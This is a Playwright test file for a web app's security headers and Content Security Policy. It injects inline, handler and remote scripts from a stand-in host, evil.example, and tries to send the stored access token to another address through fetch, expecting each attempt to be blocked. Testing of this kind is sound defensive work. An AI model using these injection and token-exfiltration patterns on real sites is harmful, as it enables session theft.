import { expect, expectRoute, test } from './fixtures';

test.describe('the app server', () => {
  for (const path of ['/', '/login', '/assets/i18n/en.json', '/no-such-file.js']) {
    test(`sends the content policy, no type guessing, no referrer and no framing with ${path}`, async ({
      page,
    }) => {
      const reply = await page.request.get(path);
      const headers = reply.headers();
      expect(headers['x-content-type-options']).toBe('nosniff');
      expect(headers['referrer-policy']).toBe('no-referrer');
      expect(headers['content-security-policy']).toMatch(/; frame-ancestors 'none'$/);
      const start = await (await page.request.get('/')).text();
      const policy = /<meta http-equiv="Content-Security-Policy" content="([^"]*)"/.exec(start)![1];
      expect(headers['content-security-policy']).toBe(`${policy}; frame-ancestors 'none'`);
    });
  }
});

/** Here the blocked attempts are the point: they are collected, not failures. */
const probe = test.extend<{ contentPolicy: void }>({
  contentPolicy: [async ({}, use) => use(), { auto: true }],
});

probe(
  'an injected script, inline, in a handler or from elsewhere, does not run, nor reach another server',
  async ({ page, standIn: _reset, policyViolations }) => {
    await page.route('https://evil.example/**', (route) =>
      route.fulfill({ contentType: 'text/javascript', body: 'window.ran = "remote"' }),
    );
    await page.goto('/');
    await expectRoute(page, 'login');
    const reached = await page.evaluate(async () => {
      const inline = document.createElement('script');
      inline.textContent = 'window.ran = "inline"';
      const remote = document.createElement('script');
      remote.src = 'https://evil.example/take.js';
      const handler = document.createElement('img');
      handler.setAttribute('onerror', 'window.ran = "handler"');
      handler.src = 'assets/imgs/none.png';
      document.body.append(inline, remote, handler);
      return fetch(`http://127.0.0.1:9/${localStorage.getItem('x-access-token')}`).then(
        () => 'reached',
        () => 'refused',
      );
    });
    expect(reached).toBe('refused');
    // The start page's policy and the app server's each report what they refuse.
    const refused = () =>
      [...new Set(policyViolations)].map((report) => report.split(' ')[0]).sort();
    await expect
      .poll(refused)
      .toEqual(['connect-src', 'script-src-attr', 'script-src-elem', 'script-src-elem']);
    expect(policyViolations).toHaveLength(8);
    expect(await page.evaluate(() => (window as unknown as { ran?: string }).ran)).toBeUndefined();
  },
);
